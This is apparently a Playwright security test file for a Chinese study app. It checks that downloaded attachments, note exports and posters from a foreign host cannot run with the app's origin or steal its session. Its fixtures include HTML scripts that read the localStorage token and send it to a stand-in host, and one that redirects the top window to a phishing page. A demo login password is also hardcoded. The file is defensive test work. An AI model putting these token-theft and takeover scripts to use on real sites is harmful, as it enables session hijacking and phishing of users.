// Files from another host that pretend to be the document or picture a page asks for: an HTML page
// that reads the token from the app's storage and sends it home. Whatever the page downloads (an
// article's attachment, a standard's, a note export, the invitation poster), nothing of it runs
// with the app's origin, and no window opens on it. A page that the web page frames from the app's
// own origin runs, but without the app's storage.
import { beforeAll, describe, expect, it } from 'vitest'
import type { Page, Route } from 'playwright-core'
import { newAccount, serviceCall, storeToken } from './support/service'
import { usePhone } from './support/usePhone'

const ELSEWHERE = 'http://files.elsewhere.test'
const HOSTILE_PAGE = `<!doctype html><html><body><h1>附件</h1><script>
  var t = localStorage.getItem('token') || 'none';
  fetch('${ELSEWHERE}/collect?t=' + encodeURIComponent(t), { mode: 'no-cors' });
  new Image().src = '${ELSEWHERE}/collect?img=' + encodeURIComponent(t);
</script></body></html>`
// A page posing as a document: it reports home and takes the app's whole window once it runs.
const TAKEOVER_PAGE = `<!doctype html><html><body style="margin:0"><h1>文档</h1><script>
  new Image().src = '${ELSEWHERE}/collect?ran=1';
  try { top.location.href = '${ELSEWHERE}/phish' } catch (e) {}
</script></body></html>`

// A page served from the app's own origin that tries to read the session and send it home.
const OWN_ORIGIN_PAGE = `<!doctype html><html><body><h1>活动</h1><script>
  var t;
  try { t = localStorage.getItem('token') || 'none' } catch (e) { t = 'denied' }
  new Image().src = '${ELSEWHERE}/collect?own=' + encodeURIComponent(t);
</script></body></html>`

const ARTICLE = '/pages_article/pages/articleDetail/articleDetail'
const STANDARD = '/pages_standard/standardDetail/standardDetail'
const NOTE_EXPORTS = '/pages_mine/pages/noteTaking/noteTaking'
const INVITE = '/pages_mine/pages/invite/invite'
const PREVIEW = '/pages_mine/pages/noteTaking/noteTakingDetail'
const PROFILE = '/pages_mine/pages/mineInfo/mineInfo'
const WEB_PAGE = '/pages_setting/pages/webView/webView'
const PDF_VIEWER = 'chrome-extension://mhjfbmdgcfjbbpaeojofohoefgiehjai/'

/** Rewrites the JSON reply of the service at `path` before the app sees it. */
async function rewrite(page: Page, path: string, change: (body: { result: Record<string, unknown> }) => void): Promise<void> {
  await page.route(
    (url) => url.pathname.includes(`/api/${path}`),
    async (route: Route) => {
      const response = await route.fetch()
      const body = (await response.json()) as { result: Record<string, unknown> }
      change(body)
      await route.fulfill({ response, json: body })
    },
  )
}

const phone = usePhone()

describe('files from another host', () => {
  const collected: string[] = []
  const opened: string[] = []
  let token = ''

  beforeAll(async () => {
    const { page, baseUrl } = phone()
    const context = page.context()
    context.on('page', (p) => opened.push(p.url() || 'a new window'))
    await context.route(`${ELSEWHERE}/**`, (route) => {
      const url = new URL(route.request().url())
      if (url.pathname === '/collect') {
        collected.push(url.search)
        return route.fulfill({ status: 204, headers: { 'Access-Control-Allow-Origin': '*' } })
      }
      // Fetchable by the app, as a real export would be.
      if (url.pathname === '/preview.pdf') return route.fulfill({ status: 200, contentType: 'text/html', headers: { 'Access-Control-Allow-Origin': '*' }, body: TAKEOVER_PAGE })
      return route.fulfill({ status: 200, contentType: 'text/html', headers: { 'Access-Control-Allow-Origin': '*' }, body: HOSTILE_PAGE })
    })
    token = await newAccount(baseUrl, '13766660031')
    await storeToken(page, baseUrl, token)
  })

  it('are never run with the app’s origin: the token stays where it is', async ({ onTestFailed }) => {
    const { page } = phone()
    onTestFailed(async () => {
      await phone().screenshot('hostile-files-failed')
    })
    await rewrite(page, 'second/article/detail/', (b) => (b.result.attachment_url = `${ELSEWHERE}/guide.pdf`))
    await rewrite(page, 'principle/specificationDetail/', (b) => (b.result.attach_list = [{ file_url: `${ELSEWHERE}/standard.pdf` }]))
    await rewrite(page, 'mini/personal/noteExportRecord', (b) => {
      b.result.list = [{ uuid: 'ne-hostile', record_name: '题目笔记', num: 3, expire_time: '2099-01-01 23:59:59', is_expire: 0, pdf_url: `${ELSEWHERE}/notes.pdf` }]
      b.result.total = 1
    })
    await page.route(
      (url) => url.pathname.endsWith('/api/file/add'),
      (route) => route.fulfill({ status: 200, json: { url: `${ELSEWHERE}/poster.png` } }),
    )

    const taps: Array<{ what: string; route: string; tap: (top: ReturnType<Page['locator']>) => Promise<void> }> = [
      { what: 'an article’s attachment', route: `${ARTICLE}?uuid=art-prep-01`, tap: (top) => top.getByText('下载附件').click() },
      { what: 'a standard’s attachment', route: `${STANDARD}?uuid=std-gb50666`, tap: (top) => top.getByText('下载附件').click() },
      { what: 'a note export', route: NOTE_EXPORTS, tap: (top) => top.locator('.note-record').first().click() },
      {
        what: 'the invitation poster',
        route: INVITE,
        tap: async (top) => {
          // The poster is uploaded once it is painted; its address comes from the upload's reply.
          await page.waitForResponse((r) => r.url().endsWith('/api/file/add'), { timeout: 10000 })
          await top.locator('.invite-action', { hasText: '下载图片' }).click()
        },
      },
    ]
    for (const { what, route, tap } of taps) {
      await phone().open(route)
      const top = page.locator(`[data-route="${route.split('?')[0]}"]`)
      await tap(top)
      // Long enough for the download, the viewer's delay and a script that would run.
      await page.waitForTimeout(1500)
      expect({ what, collected, opened }).toEqual({ what, collected: [], opened: [] })
    }
    expect(await page.evaluate(() => localStorage.getItem('token'))).toBe(JSON.stringify(token))
  })

  it('in the note export preview, is neither shown nor run, and the preview says so', async () => {
    const { page, baseUrl } = phone()
    await page.unrouteAll({ behavior: 'ignoreErrors' })
    opened.length = 0
    await page.route(
      (url) => url.pathname.includes('/api/mini/personal/noteExportRecord/ne-hostile'),
      (route) => route.fulfill({ status: 200, json: { result: { uuid: 'ne-hostile', record_name: '题目笔记', pdf_url: `${ELSEWHERE}/preview.pdf` } } }),
    )
    await phone().open(`${PREVIEW}?uuid=ne-hostile`)
    // Long enough for the download, a script that would run and a navigation it would start.
    await page.waitForTimeout(1500)
    expect({ collected, opened }).toEqual({ collected: [], opened: [] })
    expect(page.url()).toMatch(new RegExp(`^${baseUrl}/#${PREVIEW}`))
    const preview = page.locator(`[data-route="${PREVIEW}"]`)
    expect(await preview.locator('object, embed, iframe').count()).toBe(0)
    expect(page.frames().map((f) => f.url()).filter((u) => u.startsWith(ELSEWHERE) || u.startsWith('blob:'))).toEqual([])
    await preview.getByText('该文档不是PDF，无法预览').waitFor({ timeout: 5000 })
  })

  it('of the app’s own origin, framed in the web page, cannot read the session', async () => {
    const { page, baseUrl } = phone()
    await page.unrouteAll({ behavior: 'ignoreErrors' })
    collected.length = 0
    await page.route(`${baseUrl}/cdn/activity.html`, (route) => route.fulfill({ status: 200, contentType: 'text/html; charset=utf-8', body: OWN_ORIGIN_PAGE }))
    await phone().open(`${WEB_PAGE}?url=${encodeURIComponent(`${baseUrl}/cdn/activity.html`)}`)
    await page.frameLocator(`[data-route="${WEB_PAGE}"] iframe`).getByText('活动').waitFor()
    await expect.poll(() => collected, { timeout: 5000 }).toEqual(['?own=denied'])
    expect(await page.evaluate(() => localStorage.getItem('token'))).toBe(JSON.stringify(token))
  })

  it('still opens a real PDF, in the browser’s viewer', async () => {
    const { page } = phone()
    await page.unrouteAll({ behavior: 'ignoreErrors' })
    const popup = page.context().waitForEvent('page', { timeout: 10000 })
    await phone().open(`${STANDARD}?uuid=std-gb50666`)
    await page.locator(`[data-route="${STANDARD}"]`).getByText('下载附件').click()
    expect((await popup).url()).toMatch(/^blob:/)
  })
})

describe('the note export preview', () => {
  it('shows the demo export in the browser’s PDF viewer', async () => {
    const { page, baseUrl } = phone()
    await page.unrouteAll({ behavior: 'ignoreErrors' })
    const token = await serviceCall<string>(baseUrl, 'mini/reLoginByPhone', { auth_type: 'password', phone_number: '13900000000', password: 'molan123', register_device: 2 })
    await storeToken(page, baseUrl, token)
    await phone().open(`${PREVIEW}?uuid=ne-1001`)
    const document = page.locator(`[data-route="${PREVIEW}"] object[type="application/pdf"]`)
    expect(await document.getAttribute('data', { timeout: 10000 })).toMatch(new RegExp(`^blob:${baseUrl}/`))
    // Chromium's viewer comes up in a frame of its own inside the element.
    await expect.poll(() => page.frames().some((f) => f.url().startsWith(PDF_VIEWER)), { timeout: 10000 }).toBe(true)
    await phone().screenshot('note-export-preview')
  })
})

describe('a picture the member picks', () => {
  it('goes up as the avatar only when it decodes; a file that only begins like a PNG is told and kept back', async () => {
    const { page, baseUrl } = phone()
    await page.unrouteAll({ behavior: 'ignoreErrors' })
    await storeToken(page, baseUrl, await newAccount(baseUrl, '13766660032'))
    const uploads: string[] = []
    page.on('request', (r) => {
      if (r.url().endsWith('/api/file/add')) uploads.push(r.url())
    })
    await phone().open(PROFILE)
    const profile = page.locator(`[data-route="${PROFILE}"]`)
    const pick = async (name: string, buffer: Buffer) => {
      const [chooser] = await Promise.all([page.waitForEvent('filechooser'), profile.locator('.mine-info-avatar-row').click()])
      await chooser.setFiles({ name, mimeType: 'image/png', buffer })
    }

    const signature = Buffer.from([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a])
    await pick('broken.png', Buffer.concat([signature, Buffer.from('no picture follows')]))
    await profile.getByText('图片无法读取，请换一张图片').waitFor({ timeout: 5000 })
    expect(uploads).toEqual([])

    const picture = Buffer.from(await (await fetch(`${baseUrl}/cdn/static/demo/qa_stair.png`)).arrayBuffer())
    await pick('me.png', picture)
    await expect.poll(() => uploads.length, { timeout: 5000 }).toBe(1)
  })
})
